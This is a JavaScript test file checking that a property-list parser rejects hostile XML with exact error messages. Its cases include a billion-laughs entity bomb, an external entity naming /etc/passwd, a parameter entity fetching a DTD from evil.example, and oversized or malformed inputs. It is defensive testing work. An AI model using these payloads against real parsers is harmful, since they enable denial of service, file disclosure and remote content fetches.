'use strict';
// Property lists made to cause harm, each refused at once with the place of
// what is refused. Engines' XML parsers differ on these (one expands nested
// entities until the page runs out of memory), so every engine must give
// exactly these answers.
const assert = require('node:assert/strict');

// Read as opening reads a text; the time it took is reported, not judged.
// Date.now() is the language's own clock, there without a page too.
function page({ text }) {
  const started = Date.now();
  try {
    TLXDocuments.read(text);
  } catch (error) {
    return { refused: error.message, ms: Date.now() - started };
  }
  return { refused: null, ms: Date.now() - started };
}

const DECLARATION = '<?xml version="1.0" encoding="UTF-8"?>';
const STANDARD_TYPE = '<!DOCTYPE plist PUBLIC "-//Apple//DTD PLIST 1.0//EN" ' +
  '"http://www.apple.com/DTDs/PropertyList-1.0.dtd">';

function lines(...parts) {
  return parts.join('\n') + '\n';
}

// Ten levels of entities, each ten of the one before: a billion "lol"s.
function billionLaughs() {
  const entities = [' <!ENTITY lol0 "lol">'];
  for (let level = 1; level <= 9; level += 1) {
    entities.push(` <!ENTITY lol${level} "${`&lol${level - 1};`.repeat(10)}">`);
  }
  return lines(DECLARATION, '<!DOCTYPE plist [', ...entities, ']>', '<plist version="1.0">',
    '<dict><key>a</key><string>&lol9;</string></dict>', '</plist>');
}

function manyAttributes(count) {
  const attributes = Array.from({ length: count }, (_, index) => ` a${index}="${index}"`).join('');
  return lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', `<dict${attributes}>`, '</dict>', '</plist>');
}

function nested(levels) {
  // The root dictionary is the first level.
  const arrays = levels - 1;
  return lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">',
    '<dict><key>deep</key>' + '<array>'.repeat(arrays) + '</array>'.repeat(arrays) + '</dict>', '</plist>');
}

const CASES = [
  {
    name: 'billion laughs',
    text: billionLaughs(),
    refused: 'it declares entities, which a property list does not use (line 3, column 2)',
  },
  {
    name: 'an external entity that names a file',
    text: lines(DECLARATION, '<!DOCTYPE plist [<!ENTITY pw SYSTEM "file:///etc/passwd">]>',
      '<plist version="1.0"><dict><key>a</key><string>a&pw;b</string></dict></plist>'),
    refused: 'it declares entities, which a property list does not use (line 2, column 18)',
  },
  {
    name: 'a parameter entity',
    text: lines(DECLARATION, '<!DOCTYPE plist [', '  <!ENTITY % remote SYSTEM "http://evil.example/x.dtd">',
      '  %remote;', ']>', '<plist version="1.0"><dict/></plist>'),
    refused: 'it declares entities, which a property list does not use (line 3, column 3)',
  },
  {
    name: 'an internal subset without entities',
    text: lines(DECLARATION, '<!DOCTYPE plist [<!ELEMENT plist ANY>]>', '<plist version="1.0"><dict/></plist>'),
    refused: 'its document type declaration has an internal subset, ' +
      'which a property list does not use (line 2, column 17)',
  },
  {
    name: 'an unknown entity',
    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
      '  <key>import-url</key>', '  <string>a&pw;b</string>', '</dict>', '</plist>'),
    refused: 'it holds the unknown entity "&pw;" (line 6, column 12)',
  },
  {
    name: '100,000 attributes',
    text: manyAttributes(100000),
    refused: 'the <dict> element has the attribute "a0", which a property list does not use (line 4, column 7)',
  },
  {
    name: 'markup in a string',
    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
      '  <key>import-url</key>', '  <string>a<b>X</b>c</string>', '</dict>', '</plist>'),
    refused: 'a <string> holds the element <b>, but it holds only text (line 6, column 12)',
  },
  {
    name: 'a dictionary in a key',
    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
      '  <key>a<dict/></key>', '  <string>b</string>', '</dict>', '</plist>'),
    refused: 'a <key> holds the element <dict>, but it holds only text (line 5, column 9)',
  },
  {
    name: '65 levels',
    text: nested(65),
    refused: 'it nests values more than 64 levels deep (line 4, column 463)',
  },
  {
    name: 'two roots',
    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0"><dict/></plist>',
      '<plist version="1.0"><dict><key>import-url</key><string>x</string></dict></plist>'),
    refused: 'it holds a second root element, <plist> (line 4, column 1)',
  },
  {
    name: 'a string holding "]]>" outside a CDATA section',
    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
      '  <key>import-url</key>', '  <string>a]]>b</string>', '</dict>', '</plist>'),
    refused: 'it is not well-formed XML (line 6, column 12: "]]>" is allowed only to end a CDATA section)',
  },
  // The text was read as UTF-8: a declaration of another encoding would make
  // its texts differ from what any XML reader gives.
  ...[['ISO-8859-1', '"'], ['UTF-16', "'"], ['windows-1252', '"']].map(([encoding, quote]) => ({
    name: `the encoding ${encoding} declared`,
    text: lines(`<?xml version="1.0" encoding=${quote}${encoding}${quote}?>`, STANDARD_TYPE, '<plist version="1.0">',
      '<dict><key>import-url</key><string>caf\u00e9</string></dict>', '</plist>'),
    refused: `it declares the encoding ${encoding}, but only UTF-8 is read (line 1, column 31)`,
  })),
];

function check(answer, c) {
  assert.equal(answer.refused, c.refused);
  console.log(`${c.name}: refused in ${answer.ms.toFixed(1)} ms`);
}

module.exports = {
  name: 'hostile property lists',
  page,
  cases: CASES.map(({ name, text, refused }) => ({ name, arg: { text }, refused })),
  check,
};
